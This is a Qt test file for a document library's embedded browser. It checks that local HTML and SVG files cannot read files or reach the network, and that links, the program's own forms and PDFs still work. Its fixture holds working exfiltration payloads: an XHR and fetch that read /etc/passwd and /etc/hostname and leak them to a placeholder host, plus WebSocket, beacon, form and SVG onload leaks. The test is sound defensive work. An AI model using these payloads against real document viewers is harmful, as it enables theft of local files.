// The embedded browser shows files of the library as untrusted documents: a hostile page or SVG
// in a shared library reads nothing and sends nothing away; the user's click on a link goes to
// the system's browser; the program's own page keeps its forms; PDFs still show.

#include "ui/common/browser.h"

#include "support/pdf_writer.h"
#include "ui/common/qt_text.h"
#include "ui/http_listener.h"

#include <QApplication>
#include <QDesktopServices>
#include <QImage>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEnginePage>

#include <memory>

using dsl::test::Listener;
using dsl::ui::BrowserView;
using dsl::ui::BrowserWindow;

namespace {

constexpr int kLoadTimeoutMs = 30000;
// Long enough for the page's timers (a refresh after one second), its requests and a
// WebSocket's handshake to reach the listener.
constexpr int kQuietMs = 2500;

}  // namespace

class BrowserTest : public QObject
{
    Q_OBJECT

public slots:

    // The system's browser, as the program hands a link to it.
    void openInSystemBrowser(const QUrl& url) { m_systemBrowser << url; }

private slots:
    void initTestCase();
    void cleanupTestCase();
    void cleanup();
    void hostileDocumentsReadAndSendNothing_data();
    void hostileDocumentsReadAndSendNothing();
    void aClickOnALinkOpensTheSystemBrowser();
    void theOwnPageKeepsItsForms();
    void aPdfStillShows();

private:
    std::unique_ptr<BrowserView> shownView();
    void write(const QString& name, const QByteArray& content);

    QTemporaryDir m_dir;
    Listener m_listener;
    QList<QUrl> m_systemBrowser;
};

void BrowserTest::initTestCase()
{
    QVERIFY(m_dir.isValid());
    if (!m_listener.listenBeyondLoopback()) {
        QSKIP("this machine has no address but loopback to listen on");
    }
    QDesktopServices::setUrlHandler(QStringLiteral("http"), this, "openInSystemBrowser");
}

void BrowserTest::cleanupTestCase()
{
    QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
}

void BrowserTest::cleanup()
{
    for (QWidget* w : QApplication::topLevelWidgets()) {
        if (qobject_cast<BrowserWindow*>(w) != nullptr) {
            w->close();
        }
    }
    m_systemBrowser.clear();
    m_listener.requests.clear();
    m_listener.connections = 0;
}

std::unique_ptr<BrowserView> BrowserTest::shownView()
{
    auto view = std::make_unique<BrowserView>();
    view->resize(600, 400);
    view->show();
    if (!QTest::qWaitForWindowExposed(view.get())) {
        qWarning("browser not exposed");
    }
    return view;
}

void BrowserTest::write(const QString& name, const QByteArray& content)
{
    QFile f(m_dir.filePath(name));
    QVERIFY(f.open(QIODevice::WriteOnly) && f.write(content) == content.size());
}

void BrowserTest::hostileDocumentsReadAndSendNothing_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QByteArray>("content");
    // Every way out the probe found, at once: script (fetch, XHR of local files, WebSocket,
    // a beacon, a form, navigation), markup (image, frames, prefetch, refresh) and SVG.
    const QByteArray page = R"html(<html><head>
<link rel="prefetch" href="http://HOST/prefetch"><link rel="stylesheet" href="http://HOST/css">
<meta http-equiv="refresh" content="1;url=http://HOST/refresh"></head><body>
<img src="http://HOST/img"><iframe src="file:///etc/passwd"></iframe><iframe src="http://HOST/frame"></iframe>
<form id="f" action="http://HOST/form" method="post"><input name="a" value="b"></form>
<script>
var x = new XMLHttpRequest();
x.onload = function() { new Image().src = 'http://HOST/leak?' + encodeURIComponent(x.responseText); };
x.open('GET', 'file:///etc/passwd'); x.send();
fetch('file:///etc/hostname').then(r => r.text()).then(t => fetch('http://HOST/fetch?' + t));
fetch('http://HOST/fetch');
var ws = new WebSocket('ws://HOST/ws'); ws.onopen = function() { ws.send('secret'); };
navigator.sendBeacon('http://HOST/beacon', 'secret');
document.title = 'script ran';
setTimeout(function() { document.getElementById('f').submit(); location.href = 'http://HOST/nav'; }, 300);
</script></body></html>)html";
    const QByteArray svg =
        R"svg(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"
 onload="fetch('http://HOST/svgonload')" width="100" height="100">
<image xlink:href="http://HOST/svgimage" width="10" height="10"/>
<script>var ws = new WebSocket('ws://HOST/svgws'); fetch('http://HOST/svgfetch');</script></svg>)svg";
    QTest::newRow("an HTML page") << QStringLiteral("datenblatt.html") << page;
    QTest::newRow("an SVG picture") << QStringLiteral("anschluss.svg") << svg;
}

void BrowserTest::hostileDocumentsReadAndSendNothing()
{
    QFETCH(QString, name);
    QFETCH(QByteArray, content);
    write(name, QByteArray(content).replace("HOST", m_listener.base().toLatin1()));
    auto view = shownView();
    QSignalSpy loaded(view.get(), &QWebEngineView::loadFinished);
    view->navigateToLocalFile(dsl::ui::pathFromQt(m_dir.filePath(name)));
    QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), kLoadTimeoutMs);
    QTest::qWait(kQuietMs);
    QCOMPARE(m_listener.requests, QStringList());
    QCOMPARE(m_listener.connections, 0);
    QVERIFY(view->title() != QStringLiteral("script ran"));
    QCOMPARE(view->url(), QUrl::fromLocalFile(m_dir.filePath(name)));
    QCOMPARE(m_systemBrowser, QList<QUrl>());
}

void BrowserTest::aClickOnALinkOpensTheSystemBrowser()
{
    const QByteArray link = "http://" + m_listener.base().toLatin1() + "/datenblatt.pdf";
    write(QStringLiteral("links.html"),
          R"(<html><body style="margin:0"><a href=")" + link
              + R"(" style="display:block;width:100%;height:400px">Datenblatt</a></body></html>)");
    write(QStringLiteral("target.html"),
          R"(<html><body style="margin:0"><a target="_blank" href=")" + link
              + R"(" style="display:block;width:100%;height:400px">Datenblatt</a></body></html>)");
    for (const QString& name : {QStringLiteral("links.html"), QStringLiteral("target.html")}) {
        m_systemBrowser.clear();
        auto view = shownView();
        QSignalSpy loaded(view.get(), &QWebEngineView::loadFinished);
        view->navigateToLocalFile(dsl::ui::pathFromQt(m_dir.filePath(name)));
        QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), kLoadTimeoutMs);
        QWidget* surface = view->focusProxy() != nullptr ? view->focusProxy() : view.get();
        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(50, 50));
        QTRY_COMPARE_WITH_TIMEOUT(m_systemBrowser, QList<QUrl>{QUrl(QString::fromLatin1(link))}, 5000);
        // The view stays on the document, and nothing was fetched by the program itself.
        QCOMPARE(view->url(), QUrl::fromLocalFile(m_dir.filePath(name)));
        QTest::qWait(500);
        QCOMPARE(m_listener.connections, 0);
    }
}

// Fault seen: the result window that the online search page's form opens showed the service's
// address but never fetched it. As that page sends its form: a script sets the address, the
// result opens in a window of its own.
void BrowserTest::theOwnPageKeepsItsForms()
{
    const QByteArray action = "http://" + m_listener.base().toLatin1() + "/key/";
    write(
        QStringLiteral("alldatasheet.html"),
        R"(<html><body><form onsubmit="this.action=')" + action
            + R"('+this.suchwort.value;" method="get" target="_blank"><input name="suchwort" value="LM317">)"
              R"(<input type="submit" value="Suchen"></form></body></html>)");
    auto view = shownView();
    QSignalSpy loaded(view.get(), &QWebEngineView::loadFinished);
    view->navigateToOwnPage(dsl::ui::pathFromQt(m_dir.filePath(QStringLiteral("alldatasheet.html"))));
    QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), kLoadTimeoutMs);
    view->page()->runJavaScript(QStringLiteral("document.forms[0].requestSubmit()"));
    QTRY_VERIFY_WITH_TIMEOUT(!m_listener.requests.isEmpty(), kLoadTimeoutMs);
    QCOMPARE(m_listener.requests.first(), QStringLiteral("GET /key/LM317?suchwort=LM317 HTTP/1.1"));
    // In a window of its own.
    bool inAWindow = false;
    for (QWidget* w : QApplication::topLevelWidgets()) {
        if (auto* b = qobject_cast<BrowserWindow*>(w); b != nullptr && b->isVisible()) {
            inAWindow = true;
        }
    }
    QVERIFY(inAWindow);
}

void BrowserTest::aPdfStillShows()
{
    const QString pdf = m_dir.filePath(QStringLiteral("lm317.pdf"));
    const std::string bytes = dsl::test::textPdf({"LM317 Spannungsregler"});
    write(QStringLiteral("lm317.pdf"), QByteArray(bytes.data(), static_cast<qsizetype>(bytes.size())));
    auto view = shownView();
    QSignalSpy loaded(view.get(), &QWebEngineView::loadFinished);
    view->navigateToLocalFilePage(dsl::ui::pathFromQt(pdf), 1);
    QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), kLoadTimeoutMs);
    QVERIFY(loaded.first().first().toBool());
    // The viewer draws the pages on its dark grey ground; an error page or a refused load has none.
    const auto viewerShown = [&] {
        const QImage shot = view->grab().toImage();
        int grey = 0;
        for (int y = 0; y < shot.height(); y += 4) {
            for (int x = 0; x < shot.width(); x += 4) {
                const QColor c = shot.pixelColor(x, y);
                grey += c.red() < 110 && c.red() > 60 && qAbs(c.red() - c.blue()) < 12 ? 1 : 0;
            }
        }
        return grey > shot.width() * shot.height() / 16 / 4;
    };
    QTRY_VERIFY_WITH_TIMEOUT(viewerShown(), kLoadTimeoutMs);
}

int main(int argc, char** argv)
{
    QApplication app(argc, argv);
    BrowserTest test;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&test, argc, argv);
}

#include "browser_test.moc"
